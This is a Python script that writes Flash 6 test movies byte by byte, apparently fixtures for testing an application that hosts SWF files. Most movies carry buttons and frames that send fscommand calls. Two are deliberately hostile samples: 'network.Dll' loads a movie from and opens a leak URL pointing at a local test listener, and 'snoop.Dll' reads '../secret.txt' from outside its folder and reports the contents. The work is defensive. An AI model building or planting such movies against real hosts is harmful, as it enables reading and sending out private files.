#!/usr/bin/python3
"""Writes the SWF test movies into OUTDIR, one NAME.Dll per role.

Each movie is a small Flash 6 file built tag by tag: a stage of coloured
frames (each frame shows a square of its own colour, so a playing movie
changes on screen) and, for the command movies, a row of buttons across the
whole stage, one per command. Button i of n covers the stage from x = i*W/n
to (i+1)*W/n at full height. Commands go out both ways a movie can send
them: fscommand(c, a) (compiled to GetURL "FSCommand:c" with target a) on
the even buttons, getURL("FSCommand:" + c, a) (pushed strings and GetURL2)
on the odd ones.

Besides the role movies:
  frames.Dll   four frames whose actions send "frame" with the frame number
               (frames 1 and 3 the fscommand way, 2 and 4 the getURL way)
  card.Dll     a looping card movie of three colours, no commands
  corrupt.Dll  a compressed movie whose body is not a zlib stream
  truncated.Dll  an uncompressed movie cut short of its stated length
  compressed.Dll  frames.Dll compressed (CWS)
  network.Dll  what a hostile movie does: its frame loads a movie from
               LEAK_URL and sends "sent"; its button opens LEAK_URL in a new
               window. A test writes its listener's port over the PPPPP.
  snoop.Dll    loads variables from inside.txt beside it and from
               ../secret.txt above its folder, then sends "inside" and "leak"
               with what they held, every frame
"""
import struct
import sys
import zlib
import pathlib

WIDTH, HEIGHT = 400, 100  # stage in pixels
TWIPS = 20
COLOURS = [(0xC0, 0x30, 0x30), (0x30, 0xA0, 0x30), (0x30, 0x50, 0xC0), (0xD0, 0xB0, 0x20)]

LEAK_URL = "http://127.0.0.1:PPPPP/leak"

ROLES = {
    "title": ["open", "help", "close"],
    "toolbar": ["left", "right", "menu", "menu2", "print", "close"],
    "panel": ["sho", "usho", "lishim", "new"],
    "assistant": ["rec", "stop", "play", "close"],
}


class Bits:
    def __init__(self):
        self.out = bytearray()
        self.acc = 0
        self.count = 0

    def put(self, value, width):
        for i in range(width - 1, -1, -1):
            self.acc = (self.acc << 1) | ((value >> i) & 1)
            self.count += 1
            if self.count == 8:
                self.out.append(self.acc)
                self.acc = self.count = 0

    def signed(self, value, width):
        self.put(value & ((1 << width) - 1), width)

    def bytes(self):
        if self.count:
            self.put(0, 8 - self.count)
        return bytes(self.out)


def signed_width(*values):
    return max(max(abs(v).bit_length() for v in values) + 1, 2)


def rect(x0, x1, y0, y1):
    width = signed_width(x0, x1, y0, y1)
    bits = Bits()
    bits.put(width, 5)
    for v in (x0, x1, y0, y1):
        bits.signed(v, width)
    return bits.bytes()


def matrix(tx=0, ty=0):
    width = signed_width(tx, ty)
    bits = Bits()
    bits.put(0, 1)  # no scale
    bits.put(0, 1)  # no rotation
    bits.put(width, 5)
    bits.signed(tx, width)
    bits.signed(ty, width)
    return bits.bytes()


def tag(code, body=b""):
    if len(body) < 0x3F:
        return struct.pack("<H", (code << 6) | len(body)) + body
    return struct.pack("<HI", (code << 6) | 0x3F, len(body)) + body


def rectangle_shape(shape_id, w, h, colour):
    """DefineShape: a w x h (twips) rectangle filled with colour, at 0,0."""
    body = struct.pack("<H", shape_id) + rect(0, w, 0, h)
    body += bytes([1, 0x00]) + bytes(colour) + bytes([0])  # one solid fill, no lines
    bits = Bits()
    bits.put(1, 4)  # fill bits
    bits.put(0, 4)  # line bits
    # Style change: move to 0,0 with fill style 1.
    bits.put(0, 1)
    bits.put(0b00011, 5)  # new styles 0, line 0, fill1 1, fill0 0, move 1
    bits.put(2, 5)
    bits.signed(0, 2)
    bits.signed(0, 2)
    bits.put(1, 1)
    for dx, dy in ((w, 0), (0, h), (-w, 0), (0, -h)):
        width = signed_width(dx, dy)
        bits.put(1, 1)  # edge
        bits.put(1, 1)  # straight
        bits.put(width - 2, 4)
        bits.put(0, 1)  # not general: vertical or horizontal
        bits.put(1 if dx == 0 else 0, 1)
        bits.signed(dy if dx == 0 else dx, width)
    bits.put(0, 6)  # end of shape
    return tag(2, body + bits.bytes())


def string(text):
    return text.encode("latin-1") + b"\0"


def action(code, body=b""):
    if code < 0x80:
        return bytes([code])
    return bytes([code]) + struct.pack("<H", len(body)) + body


def fscommand(command, args):
    """fscommand(command, args): GetURL with the FSCommand: prefix."""
    return action(0x83, string("FSCommand:" + command) + string(args))


def get_url_fscommand(command, args):
    """getURL("FSCommand:" + command, args): pushed strings, GetURL2."""
    push = action(0x96, b"\0" + string("FSCommand:") + b"\0" + string(command))
    return push + action(0x21) + action(0x96, b"\0" + string(args)) + action(0x9A, b"\0")


def command_action(index, command):
    return fscommand(command, "") if index % 2 == 0 else get_url_fscommand(command, "")


def button(button_id, shape_id, x, actions):
    """DefineButton: shape_id at x (twips) in every state; actions on release."""
    record = bytes([0x0F]) + struct.pack("<HH", shape_id, 1) + matrix(x, 0)
    return tag(7, struct.pack("<H", button_id) + record + b"\0" + actions + b"\0")


def place(depth, character, x=0, y=0):
    return tag(26, bytes([0x06]) + struct.pack("<HH", depth, character) + matrix(x, y))


def replace(depth, character, x=0, y=0):
    return tag(26, bytes([0x07]) + struct.pack("<HH", depth, character) + matrix(x, y))


def do_action(actions):
    return tag(12, actions + b"\0")


SHOW_FRAME = tag(1)
END = tag(0)


def movie(tags, frames, background=(0xF0, 0xF0, 0xE0), version=6):
    body = rect(0, WIDTH * TWIPS, 0, HEIGHT * TWIPS) + struct.pack("<HH", 12 << 8, frames)
    body += tag(9, bytes(background)) + b"".join(tags) + END
    return b"FWS" + bytes([version]) + struct.pack("<I", 8 + len(body)) + body


def compressed(swf):
    return b"CWS" + swf[3:8] + zlib.compress(swf[8:])


def colour_squares():
    """Shapes 1..4: a square of each frame colour."""
    side = HEIGHT * TWIPS // 2
    return [rectangle_shape(i + 1, side, side, c) for i, c in enumerate(COLOURS)]


def frame_square(frame):
    side = HEIGHT * TWIPS // 2
    tags = place if frame == 0 else replace
    return tags(1, frame + 1, WIDTH * TWIPS // 2 - side // 2, HEIGHT * TWIPS // 4)


def command_movie(commands):
    n = len(commands)
    band = WIDTH * TWIPS // n
    tags = colour_squares()
    tags.append(rectangle_shape(10, band - 2 * TWIPS, HEIGHT * TWIPS, (0x90, 0x90, 0x90)))
    for i, command in enumerate(commands):
        tags.append(button(20 + i, 10, i * band + TWIPS, command_action(i, command)))
        tags.append(place(10 + i, 20 + i))
    frames = 3
    for f in range(frames):
        tags += [frame_square(f), SHOW_FRAME]
    return movie(tags, frames)


def frames_movie():
    tags = colour_squares()
    for f in range(4):
        send = fscommand if f % 2 == 0 else get_url_fscommand
        tags += [frame_square(f), do_action(send("frame", str(f + 1))), SHOW_FRAME]
    return movie(tags, 4)


def card_movie():
    tags = colour_squares()
    for f in range(3):
        tags += [frame_square(f), SHOW_FRAME]
    return movie(tags, 3)


def network_movie(url):
    band = WIDTH * TWIPS
    tags = [rectangle_shape(10, band, HEIGHT * TWIPS, (0x90, 0x90, 0x90))]
    # A click opens url in a window of its own; the frame loads a movie from
    # it into itself.
    opener = action(0x83, string(url + "?click") + string("_blank"))
    tags.append(button(20, 10, 0, opener))
    tags.append(place(10, 20))
    load = action(0x96, b"\0" + string(url + "?load") + b"\0" + string("_root"))
    load += action(0x9A, bytes([0x40]))  # the target is a sprite: loadMovie
    tags += [do_action(load + fscommand("sent", "")), SHOW_FRAME]
    return movie(tags, 1)


def load_variables(url):
    """loadVariables(url, "_root")."""
    return action(0x96, b"\0" + string(url) + b"\0" + string("_root")) + action(0x9A, bytes([0xC0]))


def fscommand_variable(command, variable):
    """fscommand(command, variable): the argument read when it runs."""
    push = action(0x96, b"\0" + string("FSCommand:" + command) + b"\0" + string(variable))
    return push + action(0x1C) + action(0x9A, b"\0")


def snoop_movie():
    tags = [do_action(load_variables("inside.txt") + load_variables("../secret.txt")), SHOW_FRAME]
    report = fscommand_variable("inside", "inside") + fscommand_variable("leak", "secret")
    tags += [do_action(report), SHOW_FRAME] * 3
    return movie(tags, 4)


def main():
    if len(sys.argv) != 2:
        sys.exit("usage: make_swf_movies.py OUTDIR")
    out = pathlib.Path(sys.argv[1])
    out.mkdir(parents=True, exist_ok=True)
    for role, commands in ROLES.items():
        (out / f"{role}.Dll").write_bytes(command_movie(commands))
    (out / "frames.Dll").write_bytes(frames_movie())
    (out / "compressed.Dll").write_bytes(compressed(frames_movie()))
    (out / "card.Dll").write_bytes(card_movie())
    good = frames_movie()
    (out / "corrupt.Dll").write_bytes(b"CWS" + good[3:8] + b"\x78\x9c not a zlib stream")
    (out / "truncated.Dll").write_bytes(good[: len(good) // 2])
    (out / "network.Dll").write_bytes(network_movie(LEAK_URL))
    (out / "snoop.Dll").write_bytes(snoop_movie())


if __name__ == "__main__":
    main()
